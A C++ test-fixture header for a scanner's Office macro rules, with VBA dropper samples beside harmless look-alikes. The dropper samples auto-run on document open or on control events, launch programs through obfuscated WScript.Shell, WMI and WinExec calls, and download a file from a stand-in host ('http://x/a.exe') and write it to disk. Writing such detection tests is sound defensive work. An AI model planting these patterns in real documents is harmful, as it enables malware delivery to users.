// Droppers as an attacker spells them, one small VBA module each, for the
// shipped rules of Word documents and macro packages alike: every way
// Office runs a procedure by itself, and every way a macro starts a program
// or fetches and writes a file, that the dropper rules know; beside them
// harmless macros that spell the same words and must stay clean.
#pragma once

#include <cstdint>
#include <string>
#include <vector>

namespace sifter::testing {

struct DropperSpelling {
  const char* what;
  std::string module;  // the module's name
  std::string code;    // its source, Attribute VB_Name put before it
  bool dropper;        // the dropper rules' name, or clean
  // The ActiveX controls placed on the document, by name.
  std::vector<std::string> controls = {};
};

inline std::vector<DropperSpelling> DropperSpellings() {
  const std::string shell = "  Shell \"cmd.exe /c calc\", vbHide\r\n";
  return {
      // What starts a program or fetches a file.
      {"a head without () and WinExec declared from kernel32", "NewMacros",
       "Private Declare PtrSafe Function WinExec Lib \"kernel32\" (ByVal lpCmdLine As String, ByVal uCmdShow As Long) As Long\r\n"
       "Sub AutoOpen\r\n  WinExec \"calc.exe\", 1\r\nEnd Sub\r\n",
       true},
      {"a ProgID split by &", "NewMacros", "Sub AutoOpen\r\n  CreateObject(\"WScript.She\" & \"ll\").Run \"calc\"\r\nEnd Sub\r\n", true},
      {"Microsoft.XMLHTTP and a binary write", "ThisDocument",
       "Private Sub Document_Open\r\n  Set h = CreateObject(\"Microsoft.XMLHTTP\")\r\n  h.Open \"GET\", \"http://x/a.exe\", False\r\n"
       "  h.Send\r\n  Open Environ(\"TEMP\") & \"\\a.exe\" For Binary As #1\r\n  Put #1, , h.responseBody\r\n  Close #1\r\nEnd Sub\r\n",
       true},
      {"MSXML2.ServerXMLHTTP", "ThisDocument",
       "Private Sub Document_Open()\r\n  Set h = CreateObject(\"MSXML2.ServerXMLHTTP.6.0\")\r\n  h.Open \"GET\", \"http://x/a\", False\r\n  h.Send\r\nEnd Sub\r\n",
       true},
      {"an HTTP response's bytes put in a file", "ThisDocument",
       "Private Sub Document_Open()\r\n  Set h = New WinHttpRequest\r\n  h.Open \"GET\", \"http://x/a.exe\"\r\n  h.Send\r\n"
       "  Open \"c:\\a.exe\" For  Binary Access Write As 1\r\n  Put 1, , h.ResponseBody\r\n  Close 1\r\nEnd Sub\r\n",
       true},
      {"a ProgID ended by Chr", "NewMacros", "Sub AutoOpen()\r\n  CreateObject(\"WScript.Shel\" + Chr(108)).Run \"calc\"\r\nEnd Sub\r\n", true},
      {"a ProgID reversed", "NewMacros", "Sub AutoOpen()\r\n  CreateObject(StrReverse(\"llehS.tpircSW\")).Run \"calc\"\r\nEnd Sub\r\n", true},
      {"a ProgID in a variable", "NewMacros",
       "Sub AutoOpen()\r\n  p = \"WScript.\" & \"She\" & \"ll\"\r\n  Set o = CreateObject _\r\n    (p)\r\n  o.Run \"calc\"\r\nEnd Sub\r\n", true},
      {"GetObject of WScript.Shell's class id", "NewMacros",
       "Sub AutoOpen()\r\n  GetObject(\"new:72C24DD5-D70A-438B-8A42-98424B88AFB8\").Run \"calc\"\r\nEnd Sub\r\n", true},
      {"WMI's Win32_Process built with &", "NewMacros",
       "Sub AutoOpen()\r\n  GetObject(\"winmgmts:\").Get(\"Win32_\" & \"Process\").Create \"calc\", Null, Null, pid\r\nEnd Sub\r\n", true},
      {"CallByName", "NewMacros", "Sub AutoOpen()\r\n  CallByName o, \"Run\", VbMethod, \"calc\"\r\nEnd Sub\r\n", true},
      {"the task scheduler", "NewMacros",
       "Sub AutoOpen()\r\n  Set s = CreateObject(\"Schedule.Service\")\r\n  s.Connect\r\nEnd Sub\r\n", true},
      {"ExecuteExcel4Macro", "NewMacros", "Sub AutoOpen()\r\n  ExecuteExcel4Macro \"EXEC(\"\"calc\"\")\"\r\nEnd Sub\r\n", true},
      {"Shell through VBA.Interaction", "NewMacros", "Sub AutoOpen()\r\n  VBA.Interaction.Shell \"calc\"\r\nEnd Sub\r\n", true},
      {"URLDownloadToCacheFile", "NewMacros",
       "Private Declare Function URLDownloadToCacheFileA Lib \"urlmon\" (ByVal a As Long, ByVal b As String, ByVal c As String, "
       "ByVal d As Long, ByVal e As Long, ByVal f As Long) As Long\r\nSub AutoOpen()\r\n  URLDownloadToCacheFileA 0, \"http://x/a\", s, 0, 0, 0\r\nEnd Sub\r\n",
       true},
      // What Office runs by itself.
      {"Excel's Worksheet_Calculate", "Sheet1", "Private Sub Worksheet_Calculate()\r\n" + shell + "End Sub\r\n", true},
      {"Excel's Workbook_WindowActivate", "ThisWorkbook",
       "Private Sub Workbook_WindowActivate(ByVal Wn As Window)\r\n" + shell + "End Sub\r\n", true},
      {"Excel's Workbook_SheetActivate", "ThisWorkbook",
       "Private Sub Workbook_SheetActivate(ByVal Sh As Object)\r\n" + shell + "End Sub\r\n", true},
      {"a content control entered", "ThisDocument",
       "Private Sub Document_ContentControlOnEnter(ByVal ContentControl As ContentControl)\r\n" + shell + "End Sub\r\n", true},
      {"Public Static across continuations", "ThisDocument", "Public Static Sub _\r\n  Document_Close _\r\n  ()\r\n" + shell + "End Sub\r\n",
       true},
      {"a frame on the document laid out", "ThisDocument", "Private Sub Frame1_Layout()\r\n" + shell + "End Sub\r\n", true, {"Frame1"}},
      {"an ink picture on the document painted", "ThisDocument",
       "Private Sub InkPicture1_Painted(ByVal hDC As Long, ByVal Rect As Object)\r\n" + shell + "End Sub\r\n", true, {"InkPicture1"}},
      {"a control on the document given the focus", "ThisDocument", "Private Sub InkEdit1_GotFocus\r\n" + shell + "End Sub\r\n", true,
       {"TextBox1", "InkEdit1"}},
      {"a text box on the document changed", "ThisDocument", "Private Sub Text_Box1_Change()\r\n" + shell + "End Sub\r\n", true,
       {"Text_Box1"}},
      // Harmless macros that spell the same words.
      {"a control's event without the control", "ThisDocument", "Private Sub Frame1_Layout()\r\n" + shell + "End Sub\r\n", false,
       {"Frame2"}},
      {"a button on the document clicked", "ThisDocument", "Private Sub CommandButton1_Click()\r\n" + shell + "End Sub\r\n", false,
       {"CommandButton1"}},
      {"classes named in literals", "NewMacros",
       "Sub AutoNew()\r\n  Set d = CreateObject(\"Scripting.Dictionary\")\r\n  Set w = GetObject(, \"Word.Application\")\r\n"
       "  Set x = CreateObject(\"Excel.Application\", \"\")\r\n  Open \"c:\\notes.txt\" For Output As #1\r\n  Print #1, \"Dear\"\r\n"
       "  Close #1\r\nEnd Sub\r\n",
       false},
      {"a class built in a comment and a string", "NewMacros",
       "Sub AutoNew()\r\n  ' CreateObject(a & b) is not called\r\n  x = \"CreateObject(p)\"\r\n  MsgBox x\r\nEnd Sub\r\n", false},
      {"a procedure whose name only begins like an event", "NewMacros",
       "Sub Workbook_Open_Report()\r\n" + shell + "End Sub\r\n", false},
      {"a binary file that no download fills", "NewMacros",
       "Sub AutoNew()\r\n  Open \"c:\\data.bin\" For Binary As #1\r\n  Put #1, , 42\r\n  Close #1\r\nEnd Sub\r\n", false},
  };
}

// A control named in letters beyond ASCII and its event's procedure named
// in another case, in the code page the project is written in: VBA's
// identifiers are one whatever their case, so the event is the control's.
struct ControlInAnotherCase {
  const char* what;
  std::string event;  // the procedure's name before "_Layout", in the code page
  uint16_t codePage;
  std::string control;  // UTF-8
};
inline std::vector<ControlInAnotherCase> ControlsInOtherCases() {
  return {
      {"Latin capitals beyond ASCII", "K\xC4STCHEN1", 1252, "K\xC3\xA4stchen1"},
      {"Latin small letters beyond ASCII", "k\xE4stchen1", 1252, "K\xC3\xA4stchen1"},
      {"Cyrillic capitals", "\xD4\xCB\xC0\xC6\xCE\xCA" "1", 1251, "\xD0\xA4\xD0\xBB\xD0\xB0\xD0\xB6\xD0\xBE\xD0\xBA" "1"},
      {"Greek capitals with a tonos", "\xD0\xCB\xC1\xBA\xD3\xC9\xCF" "1", 1253,
       "\xCE\xA0\xCE\xBB\xCE\xB1\xCE\xAF\xCF\x83\xCE\xB9\xCE\xBF" "1"},
  };
}

}  // namespace sifter::testing
